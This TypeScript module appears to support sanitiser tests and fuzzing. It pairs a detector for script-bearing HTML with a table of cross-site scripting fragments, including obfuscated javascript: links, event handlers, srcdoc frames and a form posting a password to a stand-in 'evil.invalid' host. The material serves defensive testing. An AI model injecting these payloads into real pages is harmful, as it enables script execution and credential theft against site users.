/**
 * Server markup that tries to run script, and what in a shown fragment could: the table the
 * markup tests show and the fuzz run starts from, and the check both make.
 */

/** Attributes a browser follows or loads as an address. */
const ADDRESS_ATTRIBUTES = /^(href|xlink:href|src|srcset|action|formaction|data|poster|background|cite|ping)$/i;

/** Whatever in `area` could run script or send a form, one line each. */
export function unsafeParts(area: Element): string[] {
  const found: string[] = [];
  for (const element of area.querySelectorAll('*')) {
    const tag = element.localName;
    if (['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'textarea', 'select', 'style', 'base', 'meta', 'link'].includes(tag))
      found.push(`<${tag}>`);
    for (const { name, value } of element.attributes) {
      if (/^on/i.test(name) || name === 'srcdoc' || name === 'formaction' || name === 'action') found.push(`${tag} ${name}`);
      // An address as a browser reads it: tabs and line breaks dropped, blanks and controls in front too.
      // biome-ignore lint/suspicious/noControlCharactersInRegex: read as a browser reads an address, leading controls dropped.
      if (ADDRESS_ATTRIBUTES.test(name) && /^(javascript:|vbscript:|data:text\/html)/i.test(value.replace(/[\t\n\r]/g, '').replace(/^[\u0000-\u0020]+/, '')))
        found.push(`${tag} ${name}=${value}`);
    }
  }
  return found;
}

// [what, fragment, runs when shown raw on this fake platform]
export const HOSTILE: [string, string, boolean][] = [
  ['a script element', '<p>新闻</p><script>hit("script")</script>', false],
  ['a picture with onerror', '<img src="http://nowhere.invalid/x.png" onerror="hit(\'onerror\')">', false],
  ['an svg with onload', '<svg onload="hit(\'svg\')"><circle r="4" onclick="hit(\'svg click\')"/></svg>', true],
  ['a javascript: link', '<a href="javascript:hit(\'link\')">点这里</a>', true],
  ['a javascript: link hidden by blanks and case', '<a href=" JaVa&#x09;Script:hit(\'mixed link\')">点这里</a>', true],
  ['a frame with srcdoc', '<iframe srcdoc="<script>parent.hit(\'srcdoc\')</script>"></iframe>', true],
  ['an onclick on plain text', '<b onclick="hit(\'onclick\')">粗体</b>', true],
  [
    'a form that posts elsewhere',
    '<form action="http://evil.invalid/steal"><input name="password"><button formaction="javascript:hit(\'formaction\')">提交</button></form>',
    false,
  ],
  ['a style sheet that hides the screen', '<style>body{display:none}</style><p>正文</p>', false],
  ['an svg link to script', '<svg><a xlink:href="javascript:hit(\'svg link\')"><text>x</text></a></svg>', false],
  ['a mathml link to script', '<math><mi xlink:href="javascript:hit(\'math\')" href="javascript:hit(\'math\')">x</mi></math>', false],
  ['markup that closes an attribute early', '<img src="x" alt="&quot; onerror=&quot;hit(1)">', false],
  ['a mood control that also carries script', '<a href="javascript:hit(\'mood link\')" onclick="hit(\'mood\');faceChange(2)">开心</a>', true],
];
